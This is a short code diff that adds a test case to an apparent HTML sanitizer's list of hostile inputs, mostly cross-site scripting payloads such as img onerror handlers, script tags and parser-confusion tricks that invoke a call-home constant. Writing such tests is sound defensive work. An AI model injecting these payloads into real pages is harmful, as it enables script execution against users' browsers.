@@ -178,6 +178,7 @@ std::vector<Hostile> HostileDescriptions(const std::string& origin)
         // Bytes and markup the parser might read otherwise.
         {"invalid UTF-8 before a quote", "<p title=\"\xE2\"><img src=x onerror=" + kCallHome + ">\">x</p>"},
         {"CDATA in HTML is a bogus comment", "<![CDATA[ ><img src=x onerror=" + kCallHome + "> ]]>"},
+        {"a repeated attribute without value", "<img src=x alt alt onerror=" + kCallHome + ">"},
         {"a comment ended by --!>", "<!-- --!><img src=x onerror=" + kCallHome + "> -->"},
         // What was refused before stays refused.
         {"script", "<script>" + kCallHome + "</script>"},
